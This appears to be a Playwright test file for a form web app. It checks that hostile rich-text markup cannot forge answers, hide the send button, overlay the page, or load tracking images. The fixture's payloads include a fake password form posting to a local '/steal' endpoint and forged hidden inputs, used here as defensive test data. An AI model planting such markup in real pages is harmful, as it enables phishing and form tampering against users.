// Hostile markup in every rich text of a form, in Chromium against the form
// service: it cannot add or tick an answer, force the verdict, pass a required
// check, cover the app or fetch a picture from elsewhere.
import { createServer, type Server } from 'node:http';
import type { AddressInfo } from 'node:net';
import type { Page } from '@playwright/test';
import { openDatabase } from '../form-service/src/db';
import { importCatalogue } from '../form-service/src/catalogue';
import { test, expect, signIn, type NewUser, type NewUserOptions } from './support/fixtures';
import { storedSubmissions } from './submission-helpers';

// Location is granted at a fixed position for each test here, so a page that asks for it gets an
// answer without a browser prompt.
test.use({ geolocation: { latitude: -33.45, longitude: -70.66 }, permissions: ['geolocation'] });

/**
 * Handle on the running server. `leaks` is the very array the request handler pushes to, so it can
 * be read at the end of a test without asking again. Whoever calls `elsewhere` has to call
 * `close`.
 */
interface Elsewhere {
  url: string;
  /** Every path asked for, validation requests aside. */
  leaks: string[];
  close(): Promise<void>;
}

/** Another host: a validation service with a hostile reply, and a collector of tracking requests. */
async function elsewhere(): Promise<Elsewhere> {
  const leaks: string[] = [];
  // The port is unknown until the server listens, so this starts empty. The handler reads the
  // variable at request time, which means the markup it sends back holds the final address.
  let url = '';
  const server: Server = createServer((request, response) => {
    // The match is exact: `/validar` followed by a query string would be recorded as a leak
    // instead.
    if (request.url === '/validar') {
      // The open CORS header lets a page from another origin read the reply. Without it the
      // browser would withhold the body and the markup would never be put to the test.
      response.writeHead(200, { 'content-type': 'application/json', 'access-control-allow-origin': '*' });
      response.end(JSON.stringify({ status: true, message: hostile(url, 'reply') }));
      return;
    }
    // Whatever else arrives is recorded before it is answered, a post to `/steal` as well as a
    // picture, so no kind of request goes unnoticed.
    leaks.push(request.url ?? '');
    response.writeHead(200, { 'content-type': 'image/gif', 'access-control-allow-origin': '*' });
    response.end(Buffer.from('R0lGODlhAQABAAAAACwAAAAAAQABAAA=', 'base64'));
  });
  // Port 0 makes the system pick a free port, so parallel runs do not collide. `address()` has a
  // port to give only after the listen callback has run.
  await new Promise<void>((done) => server.listen(0, '127.0.0.1', done));
  url = `http://127.0.0.1:${(server.address() as AddressInfo).port}`;
  return { url, leaks, close: () => new Promise((done) => server.close(() => done())) };
}

/** Markup that tries every trick at once; `where` names the tracking picture. */
function hostile(host: string, where: string): string {
  // The names follow group and item positions in the form of `hostileCompany`: `item_0_0` is
  // "Nombre", `0_1` "Estado", `item_0_2` "Acepto" and `item_0_4` "Anónimo". Each forged control
  // thus competes with a real one, so reordering the items there means renaming these too.
  return [
    '<input type="hidden" name="item_0_0" value="forged">',
    '<input name="item_0_0" value="relleno"><input type="checkbox" name="item_0_2" data-key="0_2" checked>',
    '<input type="checkbox" data-anon name="item_0_4" value="" checked>',
    '<div data-warning="0_1">RECHAZADA</div>',
    '<style>#send-form{display:none!important}</style>',
    `<form action="${host}/steal" method="post"><input type="password" name="clave"><button>Entrar</button></form>`,
    '<div class="loader-overlay" style="position:fixed;inset:0;z-index:99999;background:#fff">Sesión caducada</div>',
    `<img src="${host}/${where}.gif"><img srcset="${host}/${where}-set.gif 1x">`,
  ].join('');
}

/**
 * Nearly every text gets its own `where`, so a path in `leaks` names the text that fetched it:
 * `/option.gif` would come from the radio option. The two outcome messages share `result`. The
 * plain words after the markup, such as "Nombre", are what the test searches for.
 */
async function hostileCompany(
  service: { dbPath: string },
  newUser: (o?: NewUserOptions) => Promise<NewUser>,
  tracker: string,
) {
  const form = {
    formId: 1,
    formTitle: `${hostile(tracker, 'catalogue')}Inspección vigilada`,
    formSuccessMsg: `${hostile(tracker, 'result')}Gracias`,
    formRejectMsg: `${hostile(tracker, 'result')}Rechazo`,
    formGroups: [
      {
        groupTitle: hostile(tracker, 'group'),
        groupDescription: hostile(tracker, 'group-description'),
        groupItems: [
          { itemType: 'text', itemTitle: `${hostile(tracker, 'title')}Nombre`, itemRequired: true },
          {
            itemType: 'radio',
            itemTitle: 'Estado',
            itemDescription: hostile(tracker, 'description'),
            itemValues: [
              { value: `${hostile(tracker, 'option')}Bueno`, reject: 0 },
              { value: 'Malo', reject: 1, message: hostile(tracker, 'warning') },
            ],
          },
          { itemType: 'checkbox', itemTitle: `${hostile(tracker, 'box')}Acepto`, itemRequired: true },
          { itemType: 'text', itemTitle: 'Código', itemWebservice: { url: `${tracker}/validar` } },
          { itemType: 'checkbox', itemTitle: 'Anónimo', itemAnon: true },
        ],
      },
    ],
  };
  return companyWith(service, newUser, 'Empresa vigilada', [form]);
}

/** A company of its own with the given forms, and a new user assigned to it. */
async function companyWith(
  service: { dbPath: string },
  newUser: (o?: NewUserOptions) => Promise<NewUser>,
  companyName: string,
  forms: unknown[],
): Promise<NewUser> {
  // The id falls between 800000 and 899999, picked at random so that companies stored in the same
  // database are unlikely to share one.
  const companyId = 800000 + Math.floor(Math.random() * 100000);
  const db = await openDatabase(service.dbPath);
  try {
    await importCatalogue(db, JSON.stringify({ [companyId]: { companyId, companyName, companyForms: forms } }));
  } finally {
    await db.close();
  }
  // The user comes after the import, when the company to be assigned is already stored and the
  // connection used for it is closed.
  return newUser({ companyIds: [companyId] });
}

/** Whether "Enviar" is shown and is what a tap on its middle reaches. */
async function sendButtonOnTop(page: Page): Promise<boolean> {
  const button = page.locator('#send-form');
  // `elementFromPoint` takes viewport coordinates and gives null outside the viewport, so the
  // button has to be scrolled into view first.
  await button.scrollIntoViewIfNeeded();
  return button.evaluate((element) => {
    const box = element.getBoundingClientRect();
    const hit = document.elementFromPoint(box.left + box.width / 2, box.top + box.height / 2);
    // A button hidden with `display:none` has a box of width 0 and fails here. One under an
    // overlay fails because the overlay is hit instead. A hit on a child of the button still
    // counts, as `contains` accepts the element and its descendants.
    return box.width > 0 && hit !== null && element.contains(hit);
  });
}

test('hostile rich text cannot forge an answer, the anonymous box, the verdict or a required item', async ({
  page,
  appUrl,
  service,
  newUser,
}) => {
  const tracker = await elsewhere();
  try {
    const user = await hostileCompany(service, newUser, tracker.url);
    await signIn(page, appUrl, user);
    await page.locator('.company__name', { hasText: 'Empresa vigilada' }).click();
    const line = page.locator('.form-line', { hasText: 'Inspección vigilada' });
    // The catalogue line is held to a stricter rule than the form page: not even a class or style
    // attribute may remain inside it.
    await expect(line.locator('form, input, button, style, img, [class], [style]')).toHaveCount(0);
    await line.click();
    await page.waitForURL(/form\.html/);
    await expect(page.locator('#loader')).toBeHidden();
    await expect(page.locator('#form-title')).toHaveText(/Inspección vigilada/);
    // The app's own warnings also carry `data-warning`, so those with the class `item-warning` are
    // left out of the count.
    await expect(page.locator('#form-root').locator('form, style, [data-warning]:not(.item-warning)')).toHaveCount(0);
    expect(await sendButtonOnTop(page)).toBe(true);

    const alert = page.getByRole('alertdialog');
    await page.locator('#send-form').click();
    // `[^]*` matches any text, line breaks included, because words from the markup may stand
    // between "El campo" and "Nombre". The alert has to come although the markup holds a filled
    // input of the same name; "Acepto" below is the same case with a ticked box.
    await expect(alert).toContainText(/El campo [^]*Nombre es obligatorio\./);
    await alert.getByRole('button', { name: 'Cerrar' }).click();
    await page.getByLabel('Nombre').fill('Ana');
    await page.locator('#send-form').click();
    await expect(alert).toContainText(/El campo [^]*Acepto es obligatorio\./);
    await alert.getByRole('button', { name: 'Cerrar' }).click();
    await page.getByLabel('Acepto').check();

    // The validation service's reply carries the same markup.
    await page.getByLabel('Código').fill('A-1');
    await page.getByRole('button', { name: 'Validar' }).click();
    const area = page.locator('.validation-result');
    // Waiting for words from the markup proves the reply has been drawn. Otherwise the count of 0
    // on the next line could pass on an area that is still empty.
    await expect(area).toContainText('Sesión caducada');
    await expect(area.locator('form, input, button, style, img')).toHaveCount(0);
    expect(await sendButtonOnTop(page)).toBe(true);

    // A rejecting option shown and left again leaves nothing behind.
    const estado = page.getByRole('group', { name: 'Estado' });
    await estado.getByLabel('Malo').check();
    await expect(page.locator('.item-warning')).toBeVisible();
    await estado.getByLabel('Bueno').check();
    await expect(page.locator('.item-warning')).toBeHidden();

    await page.locator('#send-form').click();
    await page.waitForURL(/result\.html/);
    await expect(page.locator('#result-banner')).toContainText('Gracias');
    await expect(page.locator('#result-banner').locator('style, form, img')).toHaveCount(0);

    // Exactly one submission may exist for this new user, so a second one sent by the markup would
    // show up in `more`.
    const [stored, ...more] = storedSubmissions(service.dbPath, user.userId);
    expect(more).toEqual([]);
    // The whole string is compared, so an extra or repeated pair fails too. "Ana" is what was
    // typed, 0 is the position of "Bueno", the ticked "Acepto" goes out with an empty value, and
    // the anonymous box has no pair.
    expect(stored!.answers).toBe('item_0_0=Ana&radio_opt_0_1=0&item_0_2=&item_0_3=A-1');
    expect(stored!.evaluation_result).toBe(1);
    // The anonymous flag has its own column. The markup carries a ticked `data-anon` box, so a 1
    // here would mean that box had been taken for the real one.
    const anon = await anonOf(service.dbPath, stored!.id);
    expect(anon).toBe(0);
    // Checked last, once the catalogue, the form, the warning, the validation reply and the result
    // page have all been shown.
    expect(tracker.leaks).toEqual([]);
  } finally {
    await tracker.close();
  }
});

async function anonOf(dbPath: string, id: number): Promise<number> {
  const db = await openDatabase(dbPath);
  try {
    return (await db.get<{ anon: number }>('SELECT anon FROM submissions WHERE id = ?', [id]))!.anon;
  } finally {
    await db.close();
  }
}

test('a 2 MB rich text opens whole, and prefilled times are shown and sent as given', async ({
  page,
  appUrl,
  service,
  newUser,
}) => {
  // 2.2 MB in 140,000 nodes side by side: more than one call can take as arguments.
  const long = 'Lorem ipsum dolor &amp; amet<br>'.repeat(70_000);
  const user = await companyWith(service, newUser, 'Empresa extensa', [
    {
      formId: 1,
      formTitle: 'Texto largo',
      formGroups: [
        {
          groupItems: [
            { itemType: 'read', itemTitle: 'Lectura', itemMessage: long },
            { itemType: 'time', itemTitle: 'Llegada', itemDefaultValue: '8:30' },
            { itemType: 'time', itemTitle: 'Salida', itemDefaultValue: '12:30:00' },
          ],
        },
      ],
    },
  ]);
  await signIn(page, appUrl, user);
  await page.locator('.company__name', { hasText: 'Empresa extensa' }).click();
  await page.getByRole('button', { name: '» Texto largo' }).click();
  await page.waitForURL(/form\.html/);
  await expect(page.locator('#loader')).toBeHidden({ timeout: 30_000 });
  // The loader counts as hidden before the page has built it, and a text that
  // needs the sanitiser is shown once the sanitiser is in: the box is read
  // until it holds the whole text.
  await expect
    .poll(
      () =>
        page
          .locator('.read-message')
          .evaluate((box) => [
            box.childNodes.length,
            box.lastChild?.nodeName,
            box.lastChild?.previousSibling?.textContent,
          ]),
      { timeout: 30_000 },
    )
    .toEqual([140_000, 'BR', 'Lorem ipsum dolor & amet']);
  // A time input only takes two-digit hours, so the default `8:30` has to be padded to `08:30`.
  // The other default already has that shape and keeps its seconds.
  await expect(page.getByLabel('Llegada')).toHaveValue('08:30');
  await expect(page.getByLabel('Salida')).toHaveValue('12:30:00');
  await page.locator('#send-form').click();
  await page.waitForURL(/result\.html/);
  const [stored] = storedSubmissions(service.dbPath, user.userId);
  // The colon is sent percent-encoded as `%3A`. The reading item takes position 0 but sends no
  // pair, so the answers begin at `item_0_1`.
  expect(stored!.answers).toBe('item_0_1=08%3A30&item_0_2=12%3A30%3A00');
});
